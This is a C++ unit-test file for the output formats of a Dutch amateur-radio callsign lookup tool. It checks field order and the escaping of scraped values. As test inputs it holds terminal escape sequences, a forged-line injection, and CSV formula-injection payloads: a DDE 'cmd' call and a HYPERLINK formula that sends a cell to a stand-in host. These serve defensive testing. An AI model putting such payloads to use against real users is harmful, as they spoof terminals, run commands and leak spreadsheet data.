// The printed forms of one record: the names and order of its fields, and
// what a terminal and a spreadsheet make of scraped values that try to act
// on them.
#include "apps/korvex-lookup/result.hpp"

#include <gtest/gtest.h>

#include <string>

#include "apps/korvex-lookup/report.hpp"
#include "engine/captions.hpp"

namespace korvex::lookup {
namespace {

// A record with a value of its own in every field.
LookupResult EveryField() {
    LookupResult r;
    r.input = "pa3xyz";
    r.HuidigeRoepnaam = "PA3XYZ";
    r.txtZoekRoepnaam = "PA3";
    r.lblRoepnaam2 = "PA3XYZ";
    r.lblMachtiging2 = "A";
    r.lblBeginMachtiging2 = "12-03-98";
    r.lblEindeMachtiging2 = "31-12-08";
    r.lblVoornaam2 = "JanWillem";
    r.lblEmail2 = "jw@example.nl";
    r.lblHomepage2 = "www.pa3xyz.example.nl";
    r.lblAX252 = "PA3XYZ@PI8AMS";
    r.lblNaam2 = "J.W. de Vries";
    r.lblAdres2 = "Kerkstraat 12";
    r.lblWoonplaats2 = "1234AB AMSTERDAM";
    r.lblLand2 = "Netherlands";
    r.lblRegio2 = "14";
    r.lblTelefoon2 = "020-1234567";
    r.lblTelefoon2ForeColor = ForeColor::Black;
    r.Frame1 = "Fout in verbinding";
    r.Frame2 = "Geen gegevens gevonden";
    r.Frame3 = "Geen vermelding gevonden";
    r.lblVoortgang = "Zoeken gereed";
    r.Text1 = "name=J.W. de Vries";
    r.messages = {"Geen cijfer op derde plek"};
    r.searching = true;
    return r;
}

// The keys of the JSON form, the columns of the CSV form and the captions of
// the text form are a contract with the scripts that read them: their
// names and their order.
TEST(EveryForm, NamesAndOrdersTheFieldsAsItsContractSays) {
    const LookupResult r = EveryField();
    EXPECT_EQ(ToJson(r),
              R"({"invoer":"pa3xyz","HuidigeRoepnaam":"PA3XYZ","txtZoekRoepnaam":"PA3","lblRoepnaam2":"PA3XYZ",)"
              R"("lblMachtiging2":"A","lblBeginMachtiging2":"12-03-98","lblEindeMachtiging2":"31-12-08",)"
              R"("lblVoornaam2":"JanWillem","lblEmail2":"jw@example.nl","lblHomepage2":"www.pa3xyz.example.nl",)"
              R"("lblAX252":"PA3XYZ@PI8AMS","lblNaam2":"J.W. de Vries","lblAdres2":"Kerkstraat 12",)"
              R"("lblWoonplaats2":"1234AB AMSTERDAM","lblLand2":"Netherlands","lblRegio2":"14",)"
              R"("lblTelefoon2":"020-1234567","lblTelefoon2Kleur":"zwart","Frame1":"Fout in verbinding",)"
              R"("Frame2":"Geen gegevens gevonden","Frame3":"Geen vermelding gevonden","lblVoortgang":"Zoeken gereed",)"
              R"("Text1":"name=J.W. de Vries","berichten":["Geen cijfer op derde plek"],"zoekend":true})");
    EXPECT_EQ(CsvHeader(),
              "invoer,Roepnaam,Naam,Adres,Woonplaats,Land,Regio,Telefoon,E-mail,Homepage,Machtiging,Begin Machtiging,"
              "Einde Machtiging,Voornaam,AX-25,Melding EZ/AT,Melding KADOLT,Melding VERON,Voortgang\r\n");
    EXPECT_EQ(ToCsvRow(r),
              "pa3xyz,PA3XYZ,J.W. de Vries,Kerkstraat 12,1234AB AMSTERDAM,Netherlands,14,020-1234567,jw@example.nl,"
              "www.pa3xyz.example.nl,A,12-03-98,31-12-08,JanWillem,PA3XYZ@PI8AMS,Fout in verbinding,"
              "Geen gegevens gevonden,Geen vermelding gevonden,Zoeken gereed\r\n");
    EXPECT_EQ(ToText(r),
              "== pa3xyz ==\n"
              "Roepnaam          PA3XYZ\n"
              "Machtiging        A\n"
              "Begin Machtiging  12-03-98\n"
              "Einde Machtiging  31-12-08\n"
              "Voornaam          JanWillem\n"
              "E-mail            jw@example.nl\n"
              "Homepage          www.pa3xyz.example.nl\n"
              "AX-25             PA3XYZ@PI8AMS\n"
              "Naam              J.W. de Vries\n"
              "Adres             Kerkstraat 12\n"
              "Woonplaats        1234AB AMSTERDAM\n"
              "Land              Netherlands\n"
              "Telefoon          020-1234567\n"
              "Regio             14\n"
              "Melding EZ/AT     Fout in verbinding\n"
              "Melding KADOLT    Geen gegevens gevonden\n"
              "Melding VERON     Geen vermelding gevonden\n"
              "Voortgang         Zoeken gereed\n"
              "Bericht           Geen cijfer op derde plek\n"
              "Let op            het zoeken was nog niet klaar\n\n");
}

// A Silent Key whose licence was found, with every status text and notice
// the procedures write beside it.
LookupResult SilentKeyWithEveryStatus() {
    LookupResult r;
    r.input = "PA0SIL";
    r.HuidigeRoepnaam = "PA0SIL";
    r.lblRoepnaam2 = "PA0SIL";
    r.lblMachtiging2 = "C";
    r.lblNaam2 = kZoekactieGestaakt;
    r.lblAdres2 = kGegevensNietJuist;
    r.lblWoonplaats2 = kKontaktMetKADOLT;
    r.lblLand2 = "Niets gevonden bij de VERON";  // a value that only holds such a text
    r.lblTelefoon2 = kNietOpgezocht;
    r.lblTelefoon2ForeColor = ForeColor::Red;
    r.Frame1 = kFoutInVerbinding;
    r.Frame2 = kGeenReactie;
    r.Frame3 = kGeenVermelding;
    r.lblVoortgang = "Zoeken gereed";
    return r;
}

struct ValuesOnlyCase {
    const char* name;
    Format format;
    std::string printed;  // of SilentKeyWithEveryStatus, values only
    friend void PrintTo(const ValuesOnlyCase& c, std::ostream* os) { *os << c.name; }
};

class ValuesOnly : public ::testing::TestWithParam<ValuesOnlyCase> {};

// What a QSL label takes: the found values, and no status text where a
// name, an address or a telephone number would stand.
TEST_P(ValuesOnly, LeavesTheStatusTextsAndNoticesOut) {
    const std::string printed = Printed(SilentKeyWithEveryStatus(), GetParam().format, true);
    EXPECT_EQ(printed, GetParam().printed);
    EXPECT_NE(Printed(SilentKeyWithEveryStatus(), GetParam().format).find(kZoekactieGestaakt), std::string::npos)
        << "without it the window's texts are printed";
}

INSTANTIATE_TEST_SUITE_P(
    Forms, ValuesOnly,
    ::testing::Values(
        ValuesOnlyCase{"Csv", Format::Csv, "PA0SIL,PA0SIL,,,,Niets gevonden bij de VERON,,,,,C,,,,,,,,\r\n"},
        ValuesOnlyCase{"Text", Format::Text,
                       "== PA0SIL ==\n"
                       "Roepnaam          PA0SIL\n"
                       "Machtiging        C\n"
                       "Land              Niets gevonden bij de VERON\n\n"},
        ValuesOnlyCase{"Json", Format::Json,
                       R"({"invoer":"PA0SIL","HuidigeRoepnaam":"PA0SIL","txtZoekRoepnaam":"","lblRoepnaam2":"PA0SIL",)"
                       R"("lblMachtiging2":"C","lblBeginMachtiging2":"","lblEindeMachtiging2":"","lblVoornaam2":"",)"
                       R"("lblEmail2":"","lblHomepage2":"","lblAX252":"","lblNaam2":"","lblAdres2":"",)"
                       R"("lblWoonplaats2":"","lblLand2":"Niets gevonden bij de VERON","lblRegio2":"",)"
                       R"("lblTelefoon2":"","lblTelefoon2Kleur":"rood","Frame1":"","Frame2":"","Frame3":"",)"
                       R"("lblVoortgang":"","Text1":"","berichten":[],"zoekend":false})"
                       "\n"}),
    [](const auto& info) { return std::string(info.param.name); });

struct TextCase {
    const char* name;
    Text naam;          // as scraped (Windows-1252)
    std::string shown;  // the "Naam" line's value, UTF-8
    friend void PrintTo(const TextCase& c, std::ostream* os) { *os << c.name; }
};

class TextFormat : public ::testing::TestWithParam<TextCase> {};

TEST_P(TextFormat, ShowsControlCharactersEscaped) {
    LookupResult r;
    r.input = "PA3XYZ";
    r.lblNaam2 = GetParam().naam;
    EXPECT_EQ(ToText(r), "== PA3XYZ ==\nNaam              " + GetParam().shown + "\n\n");
}

INSTANTIATE_TEST_SUITE_P(Values, TextFormat,
                         ::testing::Values(TextCase{"RetitleAndClear", "\x1B]0;title\a\x1B[2J",
                                                    "\\x1B]0;title\\x07\\x1B[2J"},
                                           TextCase{"CarriageReturnOverwrites", "Jan\rPiet", "Jan\\x0DPiet"},
                                           TextCase{"LineFeedAddsALine", "Jan\nRoepnaam          PA0EVIL",
                                                    "Jan\\x0ARoepnaam          PA0EVIL"},
                                           TextCase{"TabAndNul", std::string("a\tb\0c", 5), "a\\x09b\\x00c"},
                                           TextCase{"Delete", "a\x7F", "a\\x7F"},
                                           // The bytes without a Windows-1252 character become the C1 controls
                                           // of the same number; 0x9D is the operating-system command.
                                           TextCase{"C1Controls",
                                                    "\x9D"
                                                    "0;x\a \x81\x8D\x8F\x90",
                                                    "\\x9D0;x\\x07 \\x81\\x8D\\x8F\\x90"},
                                           TextCase{"LettersStayAsTheyAre", "Jos\xE9 M\xFCller \x80 \x9B",
                                                    "Jos\xC3\xA9 M\xC3\xBCller \xE2\x82\xAC \xE2\x80\xBA"}),
                         [](const auto& info) { return std::string(info.param.name); });

TEST(TextFormat, EscapesEveryLineAndTheArgument) {
    LookupResult r;
    r.input = "PA3\x1B[2J";
    r.lblAdres2 = "\x1B[1A";
    r.Frame3 = "\a";
    r.messages = {"\r"};
    EXPECT_EQ(ToText(r),
              "== PA3\\x1B[2J ==\n"
              "Adres             \\x1B[1A\n"
              "Melding VERON     \\x07\n"
              "Bericht           \\x0D\n\n");
}

struct JsonCase {
    const char* name;
    Text naam;          // as scraped (Windows-1252)
    std::string value;  // lblNaam2's value as written between its quotes
    friend void PrintTo(const JsonCase& c, std::ostream* os) { *os << c.name; }
};

class JsonFormat : public ::testing::TestWithParam<JsonCase> {};

// No control character reaches a terminal that shows the JSON: C0 and C1
// alike are escaped, the letters stay as they are.
TEST_P(JsonFormat, EscapesEveryControlCharacter) {
    LookupResult r;
    r.input = "PA3XYZ";
    r.lblNaam2 = GetParam().naam;
    const std::string json = ToJson(r);
    const std::string key = "\"lblNaam2\":\"";
    const auto at = json.find(key);
    ASSERT_NE(at, std::string::npos) << json;
    EXPECT_EQ(json.substr(at + key.size(), json.find("\",\"lblAdres2\"") - at - key.size()), GetParam().value);
}

INSTANTIATE_TEST_SUITE_P(Values, JsonFormat,
                         ::testing::Values(JsonCase{"C0", "\x1B]0;t\a\r\n", "\\u001b]0;t\\u0007\\r\\n"},
                                           // The five bytes without a Windows-1252 character are
                                           // the C1 controls of their number; 0x9D is the
                                           // operating-system command.
                                           JsonCase{"C1",
                                                    "\x9D"
                                                    "0;x\x81\x8D\x8F\x90",
                                                    "\\u009d0;x\\u0081\\u008d\\u008f\\u0090"},
                                           JsonCase{"QuoteAndBackslash", "\"\\", "\\\"\\\\"},
                                           // U+00A0 and the Windows-1252 letters follow 0xC2 or
                                           // stand near the C1 block in UTF-8, and stay.
                                           JsonCase{"Letters", "Jos\xE9 \xA0\xC2\x80\x9B\x9F",
                                                    "Jos\xC3\xA9 \xC2\xA0\xC3\x82\xE2\x82\xAC\xE2\x80\xBA\xC5\xB8"}),
                         [](const auto& info) { return std::string(info.param.name); });

struct CsvCase {
    const char* name;
    Text adres;        // as scraped (Windows-1252)
    std::string cell;  // the Adres cell as written, UTF-8
    friend void PrintTo(const CsvCase& c, std::ostream* os) { *os << c.name; }
};

class CsvFormat : public ::testing::TestWithParam<CsvCase> {};

// The row has the Adres cell fourth, behind invoer, Roepnaam and Naam.
TEST_P(CsvFormat, NeutralisesCellsASpreadsheetWouldRun) {
    LookupResult r;
    r.input = "PA3XYZ";
    r.lblAdres2 = GetParam().adres;
    EXPECT_EQ(ToCsvRow(r), "PA3XYZ,,," + GetParam().cell + ",,,,,,,,,,,,,,,\r\n");
}

INSTANTIATE_TEST_SUITE_P(
    Cells, CsvFormat,
    ::testing::Values(CsvCase{"Hyperlink", "=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
                              "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
                      CsvCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
                      CsvCase{"Minus", "-2+3", "'-2+3"}, CsvCase{"At", "@SUM(A1)", "'@SUM(A1)"},
                      CsvCase{"Tab", "\t=1", "'\\x09=1"}, CsvCase{"CarriageReturn", "\r=1", "'\\x0D=1"},
                      // Control characters as \xHH, as in the text form (C1 ones too).
                      CsvCase{"Controls", "a\x1B[2Jb\a\r\nc\x81\x7F", "a\\x1B[2Jb\\x07\\x0D\\x0Ac\\x81\\x7F"},
                      CsvCase{"EqualsInside", "a=b", "a=b"}, CsvCase{"Street", "Kerkstraat 12", "Kerkstraat 12"},
                      CsvCase{"Apostrophe", "'t Hofje 12", "'t Hofje 12"}, CsvCase{"Empty", "", ""}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(CsvFormat, NeutralisesEveryColumnButNotTheHeader) {
    LookupResult r;
    r.input = "=1";
    r.lblTelefoon2 = "+31 20 1234567";
    r.lblVoortgang = "@x";
    EXPECT_EQ(ToCsvRow(r), "'=1,,,,,,,'+31 20 1234567,,,,,,,,,,,'@x\r\n");
    EXPECT_EQ(CsvHeader().substr(0, 16), "invoer,Roepnaam,");
}

}  // namespace
}  // namespace korvex::lookup
